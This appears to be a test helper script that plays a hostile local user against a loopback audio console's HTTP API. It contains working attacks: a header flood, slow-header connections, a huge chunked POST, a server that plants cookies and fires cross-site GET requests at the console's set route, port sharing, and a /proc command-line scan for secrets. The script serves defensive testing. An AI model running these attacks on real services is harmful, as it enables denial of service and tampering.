"""What another local user can do to a console, as a program that the tests
and bench/run start under that user's uid (setpriv). Each verb reports on
stdout, one JSON line per fact, and flushes, so that the caller waits for
lines rather than for time.

    console_attacker.py flood PORT LINES
        one connection sending a request head of LINES header lines; reports
        {"sent": N} at the end (or where the server stopped reading) and
        {"answer": FIRST_LINE} with what came back
    console_attacker.py slow PORT CONNECTIONS SECONDS_PER_LINE
        CONNECTIONS connections each sending one header line every
        SECONDS_PER_LINE, reopened when the server ends them; reports
        {"open": CONNECTIONS} once all are open, then runs until killed
    console_attacker.py chunked PORT MIB [TOKEN]
        a POST to /api/set with a chunked body of MIB MiB; reports
        {"answer": FIRST_LINE, "sent": BYTES}
    console_attacker.py cookie-server [CONSOLE_PORT]
        an HTTP server on a free loopback port that plants cookies for
        127.0.0.1 and logs every request it gets; its page also points an
        <img> at the console's filter and set routes, as a GET; reports
        {"port": N}, then {"request": PATH, "headers": {...}} per request
    console_attacker.py listen
        listens on a free loopback port, sharing it (SO_REUSEPORT) with any
        taker; reports {"port": N}, then holds it until killed
    NEEDLE=TEXT console_attacker.py cmdlines
        reports {"holders": [PID...]}: the processes whose /proc/PID/cmdline
        holds TEXT (given in the environment, so that its own does not)
"""

import http.server
import json
import os
import socket
import sys
import threading
import time


def say(**fact):
    sys.stdout.write(json.dumps(fact) + "\n")
    sys.stdout.flush()


def first_line(sock):
    sock.settimeout(30)
    data = b""
    try:
        while b"\r\n" not in data:
            chunk = sock.recv(4096)
            if not chunk:
                break
            data += chunk
    except OSError:
        pass
    return data.split(b"\r\n", 1)[0].decode(errors="replace")


def flood(port, lines):
    s = socket.create_connection(("127.0.0.1", port))
    head = b"GET /api/devices HTTP/1.1\r\nHost: 127.0.0.1:%d\r\n" % port
    s.sendall(head)
    line = b"X-Flood: " + b"a" * 40 + b"\r\n"
    batch = line * 1000
    sent = 0
    try:
        while sent < lines:
            s.sendall(batch)
            sent += 1000
        s.sendall(b"\r\n")
    except OSError:
        pass
    say(sent=sent)
    say(answer=first_line(s))
    s.close()


def slow(port, count, every):
    def opened():
        s = socket.create_connection(("127.0.0.1", port))
        s.sendall(b"GET /api/devices HTTP/1.1\r\nHost: 127.0.0.1:%d\r\n" % port)
        return s

    conns = [opened() for _ in range(count)]
    say(open=count)
    while True:
        time.sleep(every)
        for i, s in enumerate(conns):
            try:
                s.sendall(b"X-Slow: 1\r\n")
            except OSError:
                s.close()
                try:
                    conns[i] = opened()
                except OSError:
                    pass


def chunked(port, mib, token):
    s = socket.create_connection(("127.0.0.1", port))
    host = "127.0.0.1:%d" % port
    head = ("POST /api/set HTTP/1.1\r\nHost: %s\r\nOrigin: http://%s\r\n"
            "Content-Type: application/json\r\nTransfer-Encoding: chunked\r\n" % (host, host))
    if token:
        head += "Authorization: Bearer %s\r\n" % token
    s.sendall(head.encode() + b"\r\n")
    piece = b"%x\r\n" % 65536 + b" " * 65536 + b"\r\n"
    sent = 0
    try:
        for _ in range(mib * 16):
            s.sendall(piece)
            sent += 65536
        s.sendall(b"0\r\n\r\n")
    except OSError:
        pass
    say(answer=first_line(s), sent=sent)
    s.close()


class Planter(http.server.BaseHTTPRequestHandler):
    """Answers every request with a page that plants the cookies an old
    console would have trusted, and logs what the browser sent."""

    console_port = 0

    def page(self):
        images = "".join(
            '<img src="http://127.0.0.1:%d%s">' % (self.console_port, path)
            for path in ("/api/filter?device=0&kind=AECFILTER",
                         "/api/set?device=0&name=SPKVOL&value=1")) if self.console_port else ""
        return ("<!DOCTYPE html><title>elsewhere</title><p>another user's page</p>" + images +
                "<script>document.title = 'planted ' + String(sessionStorage.length);</script>"
                ).encode()

    def do_GET(self):
        say(request=self.path, headers=dict(self.headers.items()))
        self.send_response(200)
        self.send_header("Content-Type", "text/html")
        self.send_header("Set-Cookie", "afetune_token=0000; Path=/api; Max-Age=86400")
        self.send_header("Set-Cookie", "afetune_token=0000; Path=/; Max-Age=86400")
        page = self.page()
        self.send_header("Content-Length", str(len(page)))
        self.end_headers()
        self.wfile.write(page)

    def log_message(self, *args):
        pass


def cookie_server(console_port):
    Planter.console_port = console_port
    server = http.server.ThreadingHTTPServer(("127.0.0.1", 0), Planter)
    say(port=server.server_address[1])
    server.serve_forever()


def cmdlines(needle):
    assert needle
    holders = []
    for pid in os.listdir("/proc"):
        if not pid.isdigit():
            continue
        try:
            with open("/proc/%s/cmdline" % pid, "rb") as f:
                if needle.encode() in f.read():
                    holders.append(int(pid))
        except OSError:
            pass
    say(holders=holders, uid=os.getuid())


def main(argv):
    verb = argv[1]
    if verb == "flood":
        flood(int(argv[2]), int(argv[3]))
    elif verb == "slow":
        slow(int(argv[2]), int(argv[3]), float(argv[4]))
    elif verb == "chunked":
        chunked(int(argv[2]), int(argv[3]), argv[4] if len(argv) > 4 else "")
    elif verb == "cookie-server":
        cookie_server(int(argv[2]) if len(argv) > 2 else 0)
    elif verb == "listen":
        s = socket.socket()
        s.setsockopt(socket.SOL_SOCKET, socket.SO_REUSEPORT, 1)
        s.bind(("127.0.0.1", 0))
        s.listen()
        say(port=s.getsockname()[1])
        while True:
            s.accept()[0].close()
    elif verb == "cmdlines":
        cmdlines(os.environ.get("NEEDLE", ""))
    else:
        raise SystemExit("unknown verb " + verb)


if __name__ == "__main__":
    threading.excepthook = lambda a: None
    main(sys.argv)
